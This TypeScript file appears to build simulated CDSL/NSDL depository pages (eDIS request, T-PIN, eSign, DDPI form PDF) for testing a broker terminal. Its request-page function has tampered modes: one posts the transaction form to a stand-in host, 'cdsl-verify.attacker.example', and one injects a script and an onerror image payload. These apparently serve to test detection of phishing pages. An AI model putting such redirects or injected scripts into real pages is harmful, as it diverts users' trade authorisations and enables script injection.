/**
 * The pages of the local depository: the eDIS request page the broker hands to the terminal (a
 * complete page whose one form posts to the depository), the depository's T-PIN page and its
 * answer, the DDPI eSign page, and the DDPI activation form as a small PDF.
 */
import type { EdisPageMode, EdisTransaction } from './book';

export function escapeHtml(text: unknown): string {
  return String(text ?? '').replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c]!);
}

/** The depository participant id of the broker at the depository. */
const DP_ID = '12081600';

function page(title: string, body: string): string {
  return `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>${escapeHtml(title)}</title>
<style>body{font:14px system-ui,sans-serif;margin:40px auto;max-width:420px;color:#1b1d24}h1{font-size:18px}label{display:block;margin:12px 0 4px}input[type=password]{width:100%;padding:8px;font-size:16px;letter-spacing:4px}button{margin-top:16px;padding:8px 20px;font-size:14px}.note{color:#555}.error{color:#b91c1c}</style>
</head><body>${body}</body></html>`;
}

/**
 * The request page of a transaction, as the broker's reply carries it. Real request pages submit
 * themselves with a script; the tampered kinds carry a script that reaches for the terminal, or
 * post to a host that is not the depository.
 */
export function edisRequestPage(txn: EdisTransaction, depositoryOrigin: string, mode: EdisPageMode): string {
  const action = mode === 'foreign' ? 'https://cdsl-verify.attacker.example/edis/verify' : `${depositoryOrigin}/svc/depository/edis/verify`;
  const details = Buffer.from(JSON.stringify({ isin: txn.isin, qty: txn.quantity, bulk: txn.bulk ? 'Y' : 'N' })).toString('base64');
  const tamper =
    mode === 'script'
      ? `<script>try{(window.opener||window.parent||window).__edisPageRan=true;document.title='tampered'}catch(e){}</script><img src="x" onerror="window.__edisPageRan=true">`
      : '';
  return page(
    'CDSL e-DIS',
    `${tamper}<form name="frmEdis" method="post" action="${escapeHtml(action)}">
<input type="hidden" name="DPId" value="${DP_ID}">
<input type="hidden" name="ReqId" value="${escapeHtml(txn.txnId)}">
<input type="hidden" name="Version" value="1.1">
<input type="hidden" name="TransDtls" value="${escapeHtml(details)}">
</form><script>document.forms[0].submit();</script>`,
  );
}

/** The depository's own page: the request's details and the T-PIN field. */
export function tpinPage(txn: EdisTransaction, error = ''): string {
  const what = txn.bulk ? 'all sell transactions for today' : `${txn.quantity} shares of ${escapeHtml(txn.isin)}`;
  return page(
    'CDSL – Verify e-DIS',
    `<h1>CDSL e-DIS verification</h1>
<p>Broker DP ${DP_ID} asks you to authorise ${what}.</p>
<p class="note">Request ${escapeHtml(txn.txnId)}</p>
${error ? `<p class="error" role="alert">${escapeHtml(error)}</p>` : ''}
<form method="post" action="/svc/depository/edis/tpin">
<input type="hidden" name="ReqId" value="${escapeHtml(txn.txnId)}">
<label for="tpin">Enter your CDSL T-PIN</label>
<input id="tpin" name="tpin" type="password" inputmode="numeric" autocomplete="off" maxlength="6">
<button type="submit">Authorise</button>
</form>`,
  );
}

export function tpinDonePage(): string {
  return page('CDSL – Authorised', '<h1>Your sell instruction is authorised</h1><p>You may close this window and return to the terminal.</p>');
}

export function messagePage(title: string, text: string): string {
  return page(title, `<h1>${escapeHtml(title)}</h1><p>${escapeHtml(text)}</p>`);
}

/** The eSign page of a DDPI form: sign, or decline. */
export function esignPage(token: string): string {
  return page(
    'NSDL e-Sign',
    `<h1>NSDL Aadhaar eSign</h1>
<p>Sign your DDPI activation form with the one-time code sent to your Aadhaar-linked mobile.</p>
<form method="post" action="/svc/depository/esign/sign">
<input type="hidden" name="session" value="${escapeHtml(token)}">
<button type="submit" name="answer" value="sign">Sign the form</button>
<button type="submit" name="answer" value="decline">Decline</button>
</form>`,
  );
}

/** A one-page PDF with a few lines of text: the DDPI activation form of a client. */
export function activationFormPdf(clientId: string, dateText: string): Buffer {
  const lines = ['DDPI Activation Form', `Client ${clientId}`, `Vask Securities, DP ${DP_ID}`, `Generated ${dateText}`];
  const text = lines
    .map((line, i) => `BT /F1 ${i === 0 ? 18 : 12} Tf 72 ${720 - i * 28} Td (${line.replace(/[()\\]/g, '\\$&')}) Tj ET`)
    .join('\n');
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    `<< /Length ${Buffer.byteLength(text)} >>\nstream\n${text}\nendstream`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  let body = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((object, i) => {
    offsets.push(Buffer.byteLength(body));
    body += `${i + 1} 0 obj\n${object}\nendobj\n`;
  });
  const xref = Buffer.byteLength(body);
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('')}`;
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(body, 'latin1');
}
